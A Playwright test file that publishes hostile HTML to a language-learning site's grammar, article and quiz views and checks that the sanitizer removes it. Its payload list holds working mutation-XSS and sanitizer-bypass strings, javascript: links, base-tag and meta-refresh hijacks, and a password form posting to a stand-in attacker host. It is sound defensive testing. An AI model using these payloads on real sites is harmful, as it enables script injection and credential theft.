/*
 * Publishes markup that tries to run script, reach another site or leave the page, and checks that
 * the grammar, article and quiz views drop it while keeping the harmless text. Listeners for
 * foreign requests and dialogs are set before the page opens, the rows are inserted while it is
 * showing, and the collected evidence is read only after every view has been drawn. The rows are
 * removed in finally blocks, because the content tables are shared.
 */
import { expect, test, type Page } from "@playwright/test";
import { e2eAdmin, openMainPage, showPanel } from "./content-support";

// These tests edit the shared content tables, so they run one after another.
test.describe.configure({ mode: "serial" });

/** Bodies an administrator could publish; each would run script, load from another site or leave the page. */
const PAYLOADS: Array<[string, string]> = [
  ["mxss-table", `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss-table'">`],
  ["mxss-form", `<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__pwned='mxss-form'">`],
  ["mxss-svg", `<svg></p><style><a id="</style><img src=1 onerror=window.__pwned='mxss-svg'>">`],
  ["base", `<base href="https://evil.example/"><p>نص بعد القاعدة</p><img src="pic.png">`],
  ["meta", `<meta http-equiv="refresh" content="0;url=https://evil.example/away">`],
  ["iframe", `<iframe src="https://evil.example/frame"></iframe><iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`],
  ["form", `<form action="https://evil.example/form"><input name="password"><button>إرسال</button></form>`],
  ["object", `<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">`],
  ["style-sheet", `<style>@import url(https://evil.example/import.css); body { background: url(https://evil.example/bg.png) }</style>`],
  ["style-attr", `<p style="background:url(https://evil.example/p.png)">فقرة</p>`],
  ["link", `<link rel="stylesheet" href="https://evil.example/sheet.css">`],
  ["svg-animate", `<svg><a><animate attributeName="href" values="javascript:window.__pwned='animate'"/><text x="20" y="20">اضغط</text></a></svg>`],
  ["http-image", `<img src="http://evil.example/plain.png" onerror="window.__pwned='img'">`],
  ["script-link", `<a href="javascript:window.__pwned='link'" id="hostile-link">رابط</a>`],
];
/**
 * Used as one selector, so a single match of any listed element, or of a style or onerror
 * attribute, fails a check.
 */
const DROPPED = "base, meta, link, style, iframe, form, object, embed, svg, math, script, [style], [onerror]";

/**
 * Returns arrays that keep filling while the test runs, so they must be read at the end. Call it
 * before the page is opened, or early requests go unnoticed.
 */
async function watchHostility(page: Page): Promise<{ foreign: string[]; dialogs: string[] }> {
  const seen = { foreign: [] as string[], dialogs: [] as string[] };
  await page.context().route((u) => u.hostname.endsWith("evil.example"), (route) => {
    seen.foreign.push(route.request().url());
    void route.abort();
  });
  page.on("dialog", (d) => {
    // Once a dialog listener exists, Playwright leaves the dialog to it; one that is not dismissed
    // would block the page.
    seen.dialogs.push(d.message());
    void d.dismiss();
  });
  return seen;
}

/**
 * Payloads that carry script write a label to window.__pwned, so a failure shows which one ran. An
 * unset value becomes null for the check.
 */
const pwned = (page: Page) => page.evaluate(() => (window as { __pwned?: unknown }).__pwned ?? null);

test("hostile grammar and article bodies run nothing, load nothing from elsewhere and lose their dangerous elements", async ({ page, baseURL }) => {
  const admin = await e2eAdmin(baseURL!);
  const seen = await watchHostility(page);
  await openMainPage(page);
  await showPanel(page, "grammar");
  // The time in the tag tells this run's rows from any others in the tables.
  const tag = `عدائي-${Date.now()}`;
  // One section for each payload, so a failure can be traced to a single body. The article below
  // joins them all, which also tests how unclosed markup acts on what follows it.
  const rows = await admin.insert(
    "grammar_sections",
    PAYLOADS.map(([name, body], i) => ({ title: `${tag} ${name}`, content_html: body, sort_order: 900 + i })),
  );
  const [article] = await admin.insert("articles", { title: `${tag} مقال`, content_html: PAYLOADS.map(([, b]) => b).join(""), is_published: true, sort_order: -1 });
  try {
    // Every block must have arrived before the search for dropped elements, since that search
    // would also pass on an empty page.
    for (const [name] of PAYLOADS) await expect(page.locator(".grammar-block h3", { hasText: `${tag} ${name}` })).toHaveCount(1, { timeout: 8000 });
    await expect(page.locator(".article-block h3", { hasText: `${tag} مقال` })).toHaveCount(1, { timeout: 8000 });
    const blocks = page.locator(".grammar-block, .article-block").filter({ hasText: tag });
    // Returns the markup of whatever survived, so a failure prints the elements themselves.
    expect(await blocks.evaluateAll((els, sel) => els.flatMap((el) => [...el.querySelectorAll(sel)].map((n) => n.outerHTML)), DROPPED)).toEqual([]);
    // the safe parts stay
    await expect(page.locator(".grammar-block", { hasText: `${tag} base` }).locator("p")).toHaveText("نص بعد القاعدة");
    await expect(page.locator(".grammar-block", { hasText: `${tag} style-attr` }).locator("p")).toHaveText("فقرة");
    // A surviving base element would change this address and send relative links and images to the
    // other site.
    expect(await page.evaluate(() => document.baseURI)).toBe(`${baseURL}/index.html`);
    const link = page.locator(".grammar-block a", { hasText: "رابط" });
    // Passes when href is missing or empty. The click then shows that following the link runs
    // nothing.
    await expect(link).not.toHaveAttribute("href", /./);
    await link.click();

    // a question with the same bodies and a script link, through the quiz and its review
    const category = `${tag}-سؤال`;
    const [q] = await admin.insert("quiz_questions", {
      type: "mcq",
      // the unclosed markup of the first payloads swallows what follows it, so they come last
      question: `<p>نص السؤال</p>${PAYLOADS.map(([, b]) => b).reverse().join("")}`,
      options: ["أ", "ب"],
      correct_index: 0,
      category,
      difficulty: "easy",
      link_url: "javascript:window.__pwned='quiz-link'",
      link_label: "رابط السؤال",
      sort_order: 1,
    });
    // The question has its own try, so it is removed even when a quiz check fails, before the
    // outer cleanup.
    try {
      await showPanel(page, "quiz");
      const pill = page.locator("#quiz-cat-pills .quiz-pill", { hasText: category });
      await expect(pill).toHaveCount(1, { timeout: 8000 });
      // The category belongs to this question alone, so the quiz holds one question and a single
      // answer leads to the review.
      await pill.click();
      await page.evaluate(() => window.startQuiz!());
      await expect(page.locator("#quiz-question .quiz-question-text p").first()).toHaveText("نص السؤال");
      // The question's own link has a script address, so a.quiz-link is added to the selector: no
      // such link may be drawn here or in the review.
      expect(await page.locator("#quiz-question").evaluate((el, sel) => el.querySelectorAll(`${sel}, a.quiz-link`).length, DROPPED)).toBe(0);
      await page.locator(".quiz-option").first().click();
      await expect(page.locator("#quiz-result-list li")).toHaveCount(1, { timeout: 8000 });
      expect(await page.locator("#quiz-result-list").evaluate((el, sel) => el.querySelectorAll(`${sel}, a.quiz-link`).length, DROPPED)).toBe(0);
    } finally {
      await admin.remove("quiz_questions", { id: q.id });
    }
    expect(await pwned(page)).toBeNull();
    expect(seen.dialogs).toEqual([]);
    expect(seen.foreign).toEqual([]);
    // A refresh, form or link that took effect would have moved the page to another origin.
    expect(new URL(page.url()).origin).toBe(new URL(baseURL!).origin);
  } finally {
    for (const r of rows) await admin.remove("grammar_sections", { id: r.id });
    await admin.remove("articles", { id: article.id });
  }
});
